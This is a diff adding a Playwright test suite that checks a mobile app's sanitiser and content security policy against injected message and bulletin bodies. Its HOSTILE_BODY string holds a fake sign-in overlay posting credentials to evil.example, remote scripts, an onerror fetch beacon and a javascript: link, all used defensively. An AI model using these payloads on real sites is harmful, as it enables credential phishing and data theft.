@@ -1,0 +1,292 @@
+import assert from 'node:assert/strict';
+import { after, afterEach, before, describe, it } from 'node:test';
+import { BrowserContext, Page, Route } from 'playwright-core';
+import {
+  Stack,
+  expectAccessible,
+  openApp,
+  policyViolations,
+  skipTourIfShown,
+  startStack,
+} from './harness';
+
+// What a hostile server could put in a message or bulletin body: a working fake sign-in screen
+// over the app, outside style sheets and scripts, and frames with more rights than a player needs.
+const HOSTILE_BODY = `
+<p>Your session has expired.</p>
+<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="ion-page overlay">
+  <form action="https://evil.example/steal" method="post">
+    <label>Service number <input name="user" autofocus></label>
+    <input type="password" name="pw"><select name="s"><option>1</option></select>
+    <textarea name="t"></textarea><button type="submit">Sign in</button>
+  </form>
+</div>
+<dialog open><p>Enter your PIN</p><input name="pin"></dialog>
+<div popover="auto" id="pop">Popover</div>
+<link rel="stylesheet" href="https://evil.example/a.css">
+<style>ion-tab-bar{display:none}</style>
+<script src="https://evil.example/x.js"></script>
+<img src="https://pictures.example/photo.jpg" alt="A picture from elsewhere">
+<img src="x" onerror="fetch('https://evil.example/onerror')" alt="broken">
+<svg><style>*{opacity:0}</style><rect width="10" height="10" style="position:fixed"></rect></svg>
+<iframe src="https://evil.example/frame"></iframe>
+<iframe src="https://www.youtube.com/embed/abcdefghijk" title="Player"
+  allow="camera; microphone; geolocation" sandbox="allow-top-navigation allow-forms"></iframe>
+<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/e.swf">
+<video src="https://evil.example/v.mp4" autoplay></video>
+<a href="https://elsewhere.example/" ping="https://evil.example/ping">An outside link</a>
+<a href="javascript:alert(1)">A script link</a>
+`;
+
+const PLAYER_HOSTS = [
+  'm.youtube.com',
+  'youtube-nocookie.com',
+  'www.youtube.com',
+  'youtube.com',
+  'www.youtube-nocookie.com',
+  'player.vimeo.com',
+];
+
+interface SeenRequest {
+  host: string;
+  type: string;
+  url: string;
+}
+
+/** Every request the pages of a context make to a host other than the app's own. */
+function watchOutsideRequests(context: BrowserContext, baseURL: string): SeenRequest[] {
+  const own = new URL(baseURL).host;
+  const seen: SeenRequest[] = [];
+  context.on('request', (request) => {
+    const url = new URL(request.url());
+    if (!url.protocol.startsWith('http') || url.host === own) return;
+    seen.push({ host: url.host, type: request.resourceType(), url: request.url() });
+  });
+  return seen;
+}
+
+/** Outside hosts are not reachable from the test machine: answer them at once instead. */
+async function stubOutsideHosts(context: BrowserContext, baseURL: string): Promise<void> {
+  const own = new URL(baseURL).host;
+  await context.route(
+    (url) => url.protocol.startsWith('http') && url.host !== own,
+    (route) => route.fulfill({ status: 204, body: '' }),
+  );
+}
+
+function makeHostile(value: unknown): void {
+  if (Array.isArray(value)) value.forEach(makeHostile);
+  else if (value && typeof value === 'object') {
+    const record = value as Record<string, unknown>;
+    if ('post_content' in record) {
+      record['post_content'] = HOSTILE_BODY;
+      record['video_id'] = 'abcdefghijk';
+      record['video_source'] = 'youtube';
+    }
+    Object.values(record).forEach(makeHostile);
+  }
+}
+
+async function hostileFeed(route: Route): Promise<void> {
+  const response = await route.fetch();
+  const document = (await response.json()) as unknown;
+  makeHostile(document);
+  await route.fulfill({ response, json: document });
+}
+
+async function hostileBulletin(route: Route): Promise<void> {
+  const response = await route.fetch();
+  const page = JSON.parse(await response.text()) as Record<string, unknown>;
+  page['body'] = `${String(page['body'] ?? '')}${HOSTILE_BODY}`;
+  await route.fulfill({ response, body: JSON.stringify(page) });
+}
+
+/** What of the hostile body made it onto the screen. */
+async function whatTheBodyDraws(page: Page, body: string) {
+  return page.locator(body).evaluate((root) => {
+    const all = [...root.querySelectorAll('*')];
+    return {
+      controls: root.querySelectorAll(
+        'form, input, button, select, textarea, dialog, [popover], object, embed, video',
+      ).length,
+      placed: all
+        .map((el) => getComputedStyle(el).position)
+        .filter((p) => p === 'fixed' || p === 'absolute' || p === 'sticky').length,
+      styled: root.querySelectorAll('[style], style, link').length,
+      frames: [...root.querySelectorAll('iframe')].map((frame) => ({
+        src: frame.getAttribute('src'),
+        sandbox: frame.getAttribute('sandbox'),
+        allow: frame.getAttribute('allow'),
+      })),
+      scriptLinks: [...root.querySelectorAll('a')].filter((a) =>
+        (a.getAttribute('href') ?? '').startsWith('javascript:'),
+      ).length,
+      // A style sheet in the body would hide the app's own tab bar.
+      tabBarShown: getComputedStyle(document.querySelector('ion-tab-bar')!).display !== 'none',
+    };
+  });
+}
+
+/**
+ * Chromium reports the body's inline handlers while the sanitiser parses it in its detached
+ * document, although none is ever run there; anything else the policy refused is a fault.
+ */
+async function expectOnlyRefusedHandlers(page: Page): Promise<void> {
+  const refused = await policyViolations(page);
+  assert.deepEqual(
+    refused.filter((violation) => violation !== 'script-src-attr inline'),
+    [],
+  );
+  await page.evaluate(
+    () => ((globalThis as { __policyViolations?: string[] }).__policyViolations = []),
+  );
+}
+
+function assertDrawsNothingHostile(drawn: Awaited<ReturnType<typeof whatTheBodyDraws>>): void {
+  assert.equal(drawn.controls, 0, 'form controls, dialogs or media in the body');
+  assert.equal(drawn.placed, 0, 'positioned elements in the body');
+  assert.equal(drawn.styled, 0, 'styles in the body');
+  assert.equal(drawn.scriptLinks, 0, 'script links in the body');
+  assert.equal(drawn.tabBarShown, true, 'the body hid the tab bar');
+  assert.deepEqual(drawn.frames, [
+    {
+      src: 'https://www.youtube.com/embed/abcdefghijk',
+      sandbox: 'allow-scripts allow-same-origin allow-presentation',
+      allow: null,
+    },
+  ]);
+}
+
+function assertOnlyPicturesAndPlayers(seen: SeenRequest[]): void {
+  const other = seen.filter(
+    (request) =>
+      request.type !== 'image' &&
+      !(request.type === 'document' && PLAYER_HOSTS.includes(request.host)),
+  );
+  assert.deepEqual(other, [], 'requests to outside hosts other than pictures and players');
+}
+
+describe('hostile content', () => {
+  let stack: Stack;
+  let context: BrowserContext | undefined;
+  before(async () => (stack = await startStack()));
+  after(async () => stack.close());
+  // each case opens its own context; close it even when the case fails
+  afterEach(async () => {
+    await context?.close();
+    context = undefined;
+  });
+
+  it('the app page carries the policy, and the page enforces it', async () => {
+    const opened = await openApp(stack);
+    context = opened.context;
+    const page = opened.page;
+    const policy =
+      (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ??
+      '';
+    const directives = new Map(
+      policy
+        .split(';')
+        .map((d) => d.trim().split(/\s+/))
+        .map(([name, ...values]) => [name, values] as const),
+    );
+    assert.deepEqual(directives.get('default-src'), ["'self'"]);
+    assert.deepEqual(directives.get('script-src'), ["'self'", "'wasm-unsafe-eval'"]);
+    assert.deepEqual(directives.get('object-src'), ["'none'"]);
+    assert.deepEqual(directives.get('base-uri'), ["'self'"]);
+    assert.deepEqual(directives.get('form-action'), ["'none'"]);
+    assert.ok(
+      directives.get('frame-src')?.every((source) => PLAYER_HOSTS.includes(new URL(source).host)),
+      'frames other than the players are allowed',
+    );
+    assert.equal(await page.locator('[onload], [onerror], [onclick]').count(), 0);
+
+    // An inline script, as an injection would add it, is refused and reported.
+    await page.evaluate(() => {
+      const script = document.createElement('script');
+      script.textContent = 'window.__injected = true';
+      document.head.append(script);
+    });
+    await page.waitForFunction(
+      () => ((globalThis as { __policyViolations?: string[] }).__policyViolations ?? []).length,
+    );
+    assert.equal(
+      await page.evaluate(() => (window as { __injected?: boolean }).__injected ?? false),
+      false,
+    );
+    assert.match((await policyViolations(page)).join(), /script-src/);
+  });
+
+  for (const locale of ['en-CA', 'fr-CA']) {
+    it(`a hostile message body (${locale}) draws no form and no overlay, and its player stays boxed`, async () => {
+      const opened = await openApp(stack, { locale });
+      context = opened.context;
+      const page = opened.page;
+      await stubOutsideHosts(context, stack.baseURL);
+      const seen = watchOutsideRequests(context, stack.baseURL);
+      await context.route('**/api/v5/alerts/*.json', hostileFeed);
+      await context.route('**/api/v5/alerts/getById.php*', hostileFeed);
+      // the home tab has already loaded the feed: start again with the hostile one
+      await page.reload();
+      await skipTourIfShown(page);
+
+      await page.locator('#tab-button-tab-voice').tap();
+      await page.waitForURL('**/tabs/tab-voice');
+      const firstCard = page.locator('app-tab-voice-page .grid-card').first();
+      await firstCard.waitFor({ state: 'visible' });
+      await firstCard.tap();
+      await page.waitForURL('**/voice-detail');
+      const body = 'app-voice-detail-page .body';
+      await page.locator(body).getByText('Your session has expired.').waitFor();
+
+      assertDrawsNothingHostile(await whatTheBodyDraws(page, body));
+      await expectOnlyRefusedHandlers(page);
+      await expectAccessible(page, `message detail with a hostile body (${locale})`);
+
+      // The media viewer's player, under the same policy.
+      await page
+        .locator('app-voice-detail-page')
+        .getByRole('button', { name: 'Open Video' })
+        .first()
+        .tap();
+      const player = page.locator('ion-modal app-voice-modal-page iframe');
+      await player.waitFor({ state: 'attached' });
+      assert.equal(
+        await player.getAttribute('sandbox'),
+        'allow-scripts allow-pointer-lock allow-same-origin allow-presentation',
+      );
+      await expectAccessible(page, `video viewer (${locale})`);
+      await page.locator('ion-modal').getByRole('button', { name: 'Close' }).tap();
+      await page.locator('ion-modal').waitFor({ state: 'detached' });
+
+      assertOnlyPicturesAndPlayers(seen);
+      assert.ok(
+        seen.some((request) => request.host === 'pictures.example'),
+        'the outside picture was not asked for',
+      );
+    });
+  }
+
+  it('a hostile bulletin body (fr-CA) draws no form and no overlay', async () => {
+    const opened = await openApp(stack, { locale: 'fr-CA' });
+    context = opened.context;
+    const page = opened.page;
+    await stubOutsideHosts(context, stack.baseURL);
+    const seen = watchOutsideRequests(context, stack.baseURL);
+    await context.route('**/korvals/page.php*', hostileBulletin);
+
+    await page.locator('#tab-button-tab-korvals').tap();
+    await page.waitForURL('**/tabs/tab-korvals');
+    const first = page.locator('app-tab-korvals-page app-korval-group').first();
+    await first.waitFor({ state: 'visible' });
+    await first.locator('ion-item').tap();
+    await page.waitForURL('**/korvals-detail/**');
+    const body = 'app-korvals-detail-page .korval-body';
+    await page.locator(body).getByText('Your session has expired.').waitFor();
+
+    assertDrawsNothingHostile(await whatTheBodyDraws(page, body));
+    await expectOnlyRefusedHandlers(page);
+    await expectAccessible(page, 'bulletin detail with a hostile body (fr)');
+    assertOnlyPicturesAndPlayers(seen);
+  });
+});
